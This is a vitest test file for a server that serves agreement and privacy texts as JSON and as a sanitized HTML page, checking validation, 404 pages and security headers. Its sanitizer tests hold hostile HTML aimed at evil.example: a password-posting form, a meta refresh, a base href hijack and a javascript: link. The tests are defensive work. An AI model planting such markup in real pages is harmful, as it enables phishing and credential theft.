import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { createTestServer, type TestServer } from '../src/testing.ts'

let t: TestServer
beforeAll(async () => {
  t = await createTestServer()
})
afterAll(() => t.close())

const contentOf = async (id: number) => (await t.db.value<string>('SELECT content FROM agreements WHERE id = ?', id))!
const openPage = (query: string) => t.app.inject({ method: 'GET', url: `/index/index/content${query}` })

describe('agreement text', () => {
  it('sends the stored HTML of a known id', async () => {
    const res = await t.call('GET', 'article/agreement', { id: 7 })
    expect(res.body).toEqual({ code: 1, msg: '', data: await contentOf(7) })
    expect(res.body.data).toContain('无法恢复')
  })

  it('says an unknown id has no content', async () => {
    expect((await t.call('GET', 'article/agreement', { id: 99 })).body).toEqual({
      code: 0,
      msg: '内容不存在',
      data: null,
    })
  })

  it.each([
    [{}, '协议编号不能为空'],
    [{ id: '4abc' }, '协议编号格式不正确'],
    [{ id: '' }, '协议编号格式不正确'],
    [{ id: 0 }, '协议编号不能小于1'],
  ])('refuses %o', async (q, msg) => {
    const res = await t.call('GET', 'article/agreement', q)
    // A refused input is still HTTP 200; the refusal shows only in code 0 and msg.
    expect(res.status).toBe(200)
    expect(res.body).toEqual({ code: 0, msg, data: null })
  })

  it('answers the user agreement and the privacy terms together', async () => {
    const { body } = await t.call<{ privacy_agreement: string }>('GET', '/api/users/getAgreement')
    expect(body).toEqual({
      code: 1,
      msg: '',
      data: { user_agreement: await contentOf(4), privacy_agreement: await contentOf(3) },
    })
    for (const collected of ['手机号码', '网络类型', '学习进度', '照片', '收货地址']) {
      expect(body.data.privacy_agreement).toContain(collected)
    }
  })
})

describe('agreement page', () => {
  it.each([
    [4, '我的协议'],
    [3, '隐私协议'],
    [6, '购买协议'],
    [8, '中国移动认证服务条款'],
  ])('shows id %i under the heading %s, with no room for scripts', async (id, heading) => {
    const res = await openPage(`?id=${id}`)
    expect(res.statusCode).toBe(200)
    expect(res.headers['content-type']).toBe('text/html; charset=utf-8')
    expect(res.headers['content-security-policy']).toBe(
      "default-src 'none'; style-src 'unsafe-inline'; img-src 'self' data:; form-action 'none'; base-uri 'none'",
    )
    expect(res.body).toMatch(/<meta name="viewport" content="width=device-width[^"]*">/)
    expect(res.body).toContain(`<title>${heading}</title>`)
    expect(res.body).toContain(`<h1>${heading}</h1>`)
    expect(res.body).toContain(await contentOf(id))
    expect(res.body).not.toMatch(/<script|<link/i)
  })

  it('escapes a title that looks like markup', async () => {
    await t.db.run("INSERT INTO agreements (id, title, entry, content) VALUES (50, ?, '', '<p>x</p>')", 'A&B <script>')
    const res = await openPage('?id=50')
    await t.db.run('DELETE FROM agreements WHERE id = 50')
    expect(res.body).toContain('<h1>A&amp;B &lt;script&gt;</h1>')
    expect(res.body).not.toContain('<script>')
  })

  describe('with stored HTML that leads elsewhere', () => {
    const pageWith = async (content: string) => {
      await t.db.run("INSERT INTO agreements (id, title, entry, content) VALUES (51, '协议', '', ?)", content)
      try {
        const res = await openPage('?id=51')
        expect(res.headers['content-security-policy']).toMatch(/; form-action 'none'; base-uri 'none'$/)
        return /<main>\n<h1>协议<\/h1>\n([\s\S]*)\n<\/main>/.exec(res.body)![1]
      } finally {
        await t.db.run('DELETE FROM agreements WHERE id = 51')
      }
    }

    it.each([
      ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>正文</p>', '<p>正文</p>'],
      [
        'a form',
        '<form action="https://evil.example/steal" method="post"><p>密码</p><input name="pw"><button formaction="https://evil.example/">提交</button></form>',
        '<p>密码</p>提交',
      ],
      ['a base address', '<base href="https://evil.example/"><a href="/steal">链接</a>', '<a>链接</a>'],
      [
        'styles and links, kept as rich text keeps them',
        '<p style="color: red; position: fixed; inset: 0; background: url(https://evil.example/t.gif)">正文</p><a href="https://example.com/a" target="_top">链接</a><a href="javascript:alert(1)">坏</a>',
        // the shorthand background sets its colour too, which may stay
        '<p style="color: red; background-color: transparent;">正文</p><a href="https://example.com/a">链接</a><a>坏</a>',
      ],
    ])('shows %s as rich text is shown', async (_, content, shown) => {
      expect(await pageWith(content)).toBe(shown)
    })
  })

  // An id must be written in plain digits: '04' gets the 404 although it would convert to the
  // known id 4, and so do a repeated id and thirty nines, a number beyond the exact integer range.
  it.each(['?id=99', '?id=4abc', '?id=', '', '?id=04', '?id=-4', '?id=4&id=3', `?id=${'9'.repeat(30)}`])(
    'answers %s with a plain 404 page',
    async (query) => {
      const res = await openPage(query)
      expect(res.statusCode).toBe(404)
      expect(res.headers['content-type']).toBe('text/html; charset=utf-8')
      expect(res.headers['content-security-policy']).toBeDefined()
      expect(res.body).toContain('内容不存在')
      // Catches an error name or a stack frame, such as 'at /src/page.ts:12', in the text shown to
      // the reader.
      expect(res.body).not.toMatch(/Error|\bat \S+:\d+/)
    },
  )
})
